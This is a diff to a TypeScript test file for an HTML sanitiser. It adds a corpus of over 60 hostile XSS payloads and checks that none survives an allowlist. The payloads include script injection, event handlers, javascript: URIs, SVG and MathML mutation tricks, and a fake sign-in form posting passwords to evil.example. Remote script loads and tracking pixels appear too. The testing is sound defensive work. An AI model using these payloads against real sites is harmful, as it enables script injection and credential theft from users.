@@ -137,14 +137,158 @@ describe('sanitizeStoredHtml', () => {
 
   it.each([
     ['<p>a<script>alert(1)</script></p>', '<p>a</p>'],
-    ['<img src=x onerror=alert(1)>', '<img src="x">'],
+    ['<img src=x onerror=alert(1)>', ''],
     ['<a href="javascript:alert(1)">j</a>', '<a>j</a>'],
     ['<span style=color:#2196f3;>x</span>', '<span style="color:#2196f3;">x</span>'],
     [
       '<a target="_self" href="https://a.example">l</a>',
       '<a target="_blank" href="https://a.example" rel="noopener noreferrer">l</a>',
     ],
+    ['<a href="https://a.example">l</a>', '<a href="https://a.example" rel="noopener noreferrer">l</a>'],
+    ['<span style="position:fixed;inset:0;color:#fff">x</span>', '<span style="color:#fff;">x</span>'],
+    ['<span class="ion-page text-primary">x</span>', '<span>x</span>'],
   ])('sanitises %j', (dirty, clean) => {
     expect(sanitizeStoredHtml(dirty)).toBe(clean);
   });
+
+  it.each([
+    ['a mention', p(`Hi ${span('a@e.com', 'Ann Lee')} and ${mentionSpan('x"y@e.com', '<b>Eve</b>')}`)],
+    ['a link', p(`see ${link('https://velbo.example/a?b=1&c=2')} and ${link('www.a.example/x')}`)],
+    ['a mail link', '<p><a href="mailto:a@e.com" rel="noopener noreferrer">mail</a></p>'],
+    ['line breaks and emphasis', p('a<br />b <em>c</em> <strong>d</strong>')],
+    ['lists', '<ul><li>a</li><li>b<ol start="3"><li>c</li></ol></li></ul>'],
+    ['code and quotes', '<blockquote><p><code>x &lt; y</code></p></blockquote><pre><code>z</code></pre>'],
+    ['a typed note', parseTextToHtml('Ask @Ann about *www.a.example*\n- one\n- two', [ann]).html],
+    [
+      'a word diff',
+      ' <span style=background-color:#d1fae5;color:#394071;>new words</span> <span style=background-color:' +
+        '#ffe4e6;text-decoration:line-through;color:#394071;text-decoration-color:#394071;>old</span> ' +
+        `<span style=color:#2196f3;>${span('a@e.com', 'Ann')} </span> same`,
+    ],
+  ])('passes %s through unchanged', (_name, stored) => {
+    expect(sanitizeStoredHtml(stored)).toBe(parsed(stored));
+  });
 });
+
+// Payloads of scripts, handlers, script addresses, SVG and MathML tricks, mutation XSS, forms,
+// overlays, remote media and embedded documents.
+const PAYLOADS = [
+  '<script>alert(1)</script>',
+  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
+  '<img src=x onerror=alert(1)>',
+  '<img src="https://tracker.example/pixel.gif" width=1 height=1>',
+  '<p onclick="alert(1)">x</p>',
+  '<span onmouseover=alert(1) data-type="mention">x</span>',
+  '<body onload=alert(1)>',
+  '<a href="javascript:alert(1)">x</a>',
+  '<a href="JaVaScRiPt:alert(1)">x</a>',
+  '<a href=" &#14;javascript:alert(1)">x</a>',
+  '<a href="jav&#x09;ascript:alert(1)">x</a>',
+  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
+  '<a href="vbscript:msgbox(1)">x</a>',
+  '<a href="file:///etc/passwd">x</a>',
+  '<a href="intent://x#Intent;end">x</a>',
+  '<a href="/relative/in-app">x</a>',
+  '<a href="https://a.example" target="_top" onclick="alert(1)">x</a>',
+  '<svg onload=alert(1)>',
+  '<svg><script>alert(1)</script></svg>',
+  '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">x</text></a></svg>',
+  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
+  '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
+  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
+  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
+  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
+  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
+  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
+  '<template><img src=x onerror=alert(1)></template>',
+  '<iframe src="https://evil.example"></iframe>',
+  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
+  '<object data="https://evil.example/x.swf"></object>',
+  '<embed src="https://evil.example/x.swf">',
+  '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Sign in</button></form>',
+  '<input autofocus onfocus=alert(1)>',
+  '<textarea>x</textarea><select><option>a</option></select>',
+  '<button formaction="https://evil.example">Go</button>',
+  '<a href="https://evil.example" style="position:fixed;top:0;left:0;width:100%;height:100%;opacity:0">x</a>',
+  '<span style="position:absolute;inset:0;z-index:9999">x</span>',
+  '<span style="background:url(https://tracker.example/p.gif)">x</span>',
+  '<span style="color:expression(alert(1))">x</span>',
+  '<span style="color:#fff;posit\\ion:fixed">x</span>',
+  '<span style="color:red/*x*/;top:0">x</span>',
+  '<span class="ion-page fixed-overlay">x</span>',
+  '<video src="https://evil.example/v.mp4" autoplay muted loop></video>',
+  '<audio src="https://evil.example/a.mp3" autoplay></audio>',
+  '<picture><source srcset="https://tracker.example/p.gif"></picture>',
+  '<link rel="stylesheet" href="https://evil.example/s.css">',
+  '<style>*{display:none}</style>',
+  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
+  '<base href="https://evil.example/">',
+  '<img name="cookie"><form id="location">',
+  '<div id="__proto__" name="body">x</div>',
+  '<marquee onstart=alert(1)>x</marquee>',
+  '<details open ontoggle=alert(1)>',
+  '<p data-x="1" aria-label="Sign in" title="Sign in" id="login">x</p>',
+  '<a href="https://a.example" ping="https://tracker.example">x</a>',
+  '<span data-type="mention" data-id="a@e.com" data-label="Ann" onclick=alert(1) style=position:fixed>@Ann</span>',
+  '<<script>alert(1)//<</script>',
+  '<scr<script>ipt>alert(1)</script>',
+  '<img src=`x` onerror=alert(1)>',
+  '<a href="https://a.example"><img src=x onerror=alert(1)></a>',
+  '<p>a<!-- --><img src=x onerror=alert(1)>-->b</p>',
+];
+
+const ELEMENTS = new Set(['P', 'BR', 'EM', 'STRONG', 'B', 'I', 'U', 'S', 'DEL', 'CODE', 'PRE', 'BLOCKQUOTE']);
+const ATTRIBUTES: Readonly<Record<string, readonly string[]>> = {
+  A: ['href', 'target', 'rel', 'class'],
+  SPAN: ['data-type', 'data-id', 'data-label', 'class', 'style'],
+  OL: ['start'],
+  UL: [],
+  LI: [],
+};
+const STYLE =
+  /^(?:(?:color|background-color|text-decoration-color):#[0-9a-f]{3,8}|text-decoration:line-through);?$/i;
+
+/** Every element and attribute of sanitised HTML that the stored forms do not hold. */
+function strangers(html: string): string[] {
+  const t = document.createElement('template');
+  t.innerHTML = html;
+  const found: string[] = [];
+  for (const el of t.content.querySelectorAll('*')) {
+    const allowed = ATTRIBUTES[el.tagName];
+    if (!ELEMENTS.has(el.tagName) && allowed === undefined) found.push(el.tagName);
+    for (const { name, value } of el.attributes) {
+      if (!(allowed ?? []).includes(name)) found.push(`${el.tagName}[${name}]`);
+      if (name === 'href' && !/^(?:https?:|mailto:|www\.)/.test(value)) found.push(`href=${value}`);
+      if (name === 'class' && value !== 'text-primary') found.push(`class=${value}`);
+      if (name === 'style' && !value.split(';').every((d) => d === '' || STYLE.test(d))) found.push(value);
+    }
+    if (
+      el.tagName === 'A' &&
+      el.hasAttribute('href') &&
+      !/\bnoopener\b.*\bnoreferrer\b/.test(el.getAttribute('rel') ?? '')
+    )
+      found.push('A without noopener noreferrer');
+  }
+  return found;
+}
+
+describe('sanitizeStoredHtml against hostile HTML', () => {
+  it('holds a corpus of at least 40 payloads', () => {
+    expect(PAYLOADS.length).toBeGreaterThanOrEqual(40);
+  });
+
+  it.each(PAYLOADS)('leaves nothing executable or deceptive of %j', (payload) => {
+    const once = sanitizeStoredHtml(payload);
+    expect(strangers(once)).toEqual([]);
+    // A second pass changes nothing: the output does not mutate into something else when parsed.
+    expect(sanitizeStoredHtml(once)).toBe(once);
+    expect(strangers(parsed(once))).toEqual([]);
+  });
+});
+
+/** The DOM's own serialisation of some HTML: the stored form as any reader parses it. */
+function parsed(html: string): string {
+  const t = document.createElement('template');
+  t.innerHTML = html;
+  return t.innerHTML;
+}
